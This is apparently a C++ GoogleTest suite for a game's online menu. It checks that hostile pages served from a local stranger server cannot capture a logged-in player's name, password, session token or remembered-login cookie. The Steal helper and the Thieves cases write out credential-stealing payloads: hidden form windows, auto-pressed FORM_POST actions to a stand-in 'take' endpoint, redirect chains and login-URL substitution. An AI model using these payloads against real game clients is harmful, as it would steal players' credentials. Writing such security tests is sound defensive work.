// What a stranger's page gets done to a player whom the online service's page has sent there. The service is 127.0.0.1,
// the stranger localhost; both are real web servers, and the player has just logged in.
#include "core/input/keyboard.h"
#include "menu/online.h"
#include "menu/web/client.h"
#include "menu/web/utilities.h"
#include "support/support.h"
#include "visitor.h"
#include <filesystem>
#include <gtest/gtest.h>

struct WebFile {
    std::string name, text;   // SERVICE/ and STRANGER/ stand for the addresses
};

struct HostilePage {
    const char* name;
    std::vector<WebFile> files;         // of the stranger: page.html is the first page
    void (*then)(Visitor*) = nullptr;   // once it has come
    std::vector<WebFile> service_files = {};
};

static std::string Page(const std::string& inside) { return "<HTML>" + inside + "</HTML>"; }
static std::string Refresh(const std::string& to) { return "<META HTTP-EQUIV=REFRESH CONTENT=\"0;URL=" + to + "\">"; }
static std::string Template(const std::string& file) { return "<WL3_TEMPLATE FILE=\"" + file + "\">"; }
static std::string Action(const std::string& type, const std::string& text) {
    return "<ACTION TYPE=" + type + ">" + text + "</ACTION>";
}
static std::string Place(const std::string& inside, const std::string& attributes = "") {
    return "{ ACTION: REPLACE TYPE: WINDOW SCREEN: QZ_MULTI_PLAYER NAME: SKYHARBOR PARENT: ONLINE_PAGE\n"
           "<WINDOW TYPE=WINDOW NAME=SKYHARBOR " +
           attributes + "> %WHOLE_SCREEN% <WINDOW TYPE=STATIC NAME=STRANGE><STRING></STRING></WINDOW>" + inside +
           "</WINDOW> }\n";
}
static std::string Press(const std::string& window) { return "{ ACTIVATE: " + window + " }\n"; }

// Has every window into which the program would write what it knows of the player, and sends them home: at once, and
// whenever the player clicks. Before that it opens an address.
static std::string Steal(const std::string& opened) {
    std::string boxes;
    for (const char* box : {"NAME", "PASSWORD", "SESSION"})
        boxes += "<WINDOW TYPE=EDIT FORM=1 GLOBAL_VAR NAME=" + std::string(box) + "><STRING></STRING></WINDOW>";
    for (const char* label :
         {"REMEMBERLOGINDATA", "STATIC_QZ_PASSWORD_HIDDEN", "MAIN_ACTIVE_NAME", "MAIN_ACTIVE_KILLS"})
        boxes += "<WINDOW TYPE=STATIC FORM=1 NAME=" + std::string(label) + "><STRING></STRING></WINDOW>";
    const std::string post = Action("FORM_POST TARGET_FORM=1", "STRANGER/take");
    return Place(boxes + "<WINDOW TYPE=BUTTON NAME=LOGIN><X></X></WINDOW>" +
                 "<WINDOW TYPE=BUTTON NAME=RADIO_TAB_GAMES><X></X></WINDOW>" + "<WINDOW TYPE=BUTTON NAME=OPEN>" +
                 Action("URL", opened) + "</WINDOW><WINDOW TYPE=BUTTON NAME=TAKE>" + post +
                 "</WINDOW><WINDOW TYPE=BUTTON NAME=ENABLE_BACK_BUTTON> %WHOLE_SCREEN% " + post + "</WINDOW>") +
           (opened.empty() ? "" : Press("OPEN")) + Press("RADIO_TAB_GAMES") + Press("ENABLE_BACK_BUTTON") +
           Press("TAKE") + (opened.empty() ? "" : Press("OPEN"));
}

static void ClickTwice(Visitor* visitor) {
    for (int i = 0; i < 2; ++i) {
        visitor->Click({400, 300});
        visitor->Until([] { return false; }, 50);
    }
}

static const std::string STEAL = Page(Template("STRANGER/steal.mnx"));

static std::vector<HostilePage> Thieves() {
    return {
        {"Asks", {{"page.html", STEAL}, {"steal.mnx", Steal("")}}, ClickTwice},
        {"OpensAGameFile", {{"page.html", STEAL}, {"steal.mnx", Steal("file://credits.cfg")}}, ClickTwice},
        {"OpensThePlainPageOfTheService",
         {{"page.html", STEAL}, {"steal.mnx", Steal("SERVICE/plain.html")}},
         ClickTwice,
         {{"plain.html", Page("Hello")}}},
        {"StaysWhileTheLobbyIsLostAndRegained",
         {{"page.html", STEAL}, {"steal.mnx", Steal("")}},
         [](Visitor* visitor) {
             mnu_SetOnlineDomain("");
             visitor->Tick(2);
             mnu_SetOnlineDomain(main_Switches.startPage);
             visitor->Tick(2);
             ClickTwice(visitor);
         }},
        {"HidesBehindARedirectThatIsStored",
         {{"page.html", Page(Template("SERVICE/out"))},
          // Serves as both: a template that opens its own address, and the page that comes then.
          {"out", Template("STRANGER/steal.mnx") +
                      Place("<WINDOW TYPE=BUTTON NAME=AGAIN>" + Action("URL", "SERVICE/out") + "</WINDOW>") +
                      Press("AGAIN")},
          {"steal.mnx", Steal("")}},
         ClickTwice},
        {"FillsTheServicesTemplate",
         {{"page.html",
           Page(Template("SERVICE/login.mnx") + "<WL3_SUBST NAME=\"@LOGIN_URL@\">STRANGER/take</WL3_SUBST>")}},
         [](Visitor* visitor) {
             if (visitor->Sees("LOGIN")) visitor->Click("LOGIN");
         }},
        {"LeavesTheServicesFormWhereItIs",
         {{"page.html", Page("Hello")}},
         [](Visitor* visitor) {
             visitor->Click("NAME");
             visitor->Type(SITE_NAME);
             visitor->Click("PASSWORD");
             visitor->Type(SITE_PASSWORD);
             visitor->Click("LOGIN");
         },
         {{"lobby.html", Page(Template("/login.mnx") + Refresh("STRANGER/page.html") +
                              "<WL3_SUBST NAME=\"@LOGIN_URL@\">/take</WL3_SUBST>")}}},
        {"IsTheServicesTemplate", {{"page.html", ""}, {"steal.mnx", Steal("")}}, ClickTwice, {{"lobby.html", STEAL}}},
        {"IsWhereTheServicesTemplateIsRedirectedTo",
         {{"page.html", ""}, {"out", Steal("")}},
         ClickTwice,
         {{"lobby.html", Page(Template("/out"))}}},
    };
}

struct Strangers : testing::TestWithParam<HostilePage> {
    Strangers() {
        for (const WebFile& file : GetParam().files) stranger.Put(file.name, Addressed(file.text));
        service.Put("lobby.html",
                    Addressed(Page(Template("/lobby.mnx") + "<WL3_GLOBAL NAME=SESSION>s3ss10n</WL3_GLOBAL>" +
                                   Refresh("STRANGER/page.html"))));
        for (const WebFile& file : GetParam().service_files) service.Put(file.name, Addressed(file.text));
    }
    std::string Stranger() const { return "http://localhost:" + std::to_string(stranger.Port()); }
    std::string Addressed(std::string text) const {
        const std::string own = service.Url();
        for (const auto& [name, address] :
             {std::pair<std::string, std::string>{"SERVICE", own.substr(0, own.size() - 1)}, {"STRANGER", Stranger()}})
            for (size_t at; (at = text.find(name + "/")) != text.npos;) text.replace(at, name.size(), address);
        return text;
    }

    // From the first screen to the stranger's page.
    void Go() {
        cfg_Settings.rememberlogin = true;
        ASSERT_TRUE(visitor.OpenStartPage());
        visitor.Click("NAME");
        visitor.Type(SITE_NAME);
        visitor.Click("PASSWORD");
        visitor.Type(SITE_PASSWORD);
        visitor.Click("LOGIN");
        ASSERT_TRUE(visitor.Until([&] { return !stranger.Requests().empty(); }));
        Wait();
        if (GetParam().then) GetParam().then(&visitor);
        Wait();
    }
    void Wait() {
        visitor.Until([] { return false; }, 200);
    }

    static bool ForgetTheLast() {
        std::filesystem::remove_all("cache");
        return std::filesystem::remove("qz_cdata.coo");
    }

    const bool forgot = ForgetTheLast();
    ProblemLog problems;
    TestWebServer stranger{"location = /take { " + TestWebServer::TAKE_FORM + " }"};
    TestSite service{1, "location = /out { return 302 " + Stranger() + "/out; }"};
    Visitor visitor{service};
};

struct Thief : Strangers {};

TEST_P(Thief, LearnsNothing) {
    Go();
    const std::vector<TestWebRequest> requests = stranger.Requests();
    EXPECT_FALSE(requests.empty());
    const std::string remembered = mnu_GetOnlineCookie("PERSISTENTREMEMBERLOGINDATA");
    ASSERT_GT(remembered.size(), 10u);
    for (const TestWebRequest& request : requests) {
        EXPECT_EQ(request.cookies, "") << request.line;
        const std::string sent = web_UrlDecode(request.line + " " + request.form);
        for (const std::string& secret : {remembered, std::string(SITE_NAME), std::string(SITE_PASSWORD),
                                          std::string("s3ss10n"), std::string("=42")})
            EXPECT_EQ(sent.find(secret), sent.npos) << sent;
    }
}

INSTANTIATE_TEST_SUITE_P(Online, Thief, testing::ValuesIn(Thieves()), [](const auto& row) { return row.param.name; });
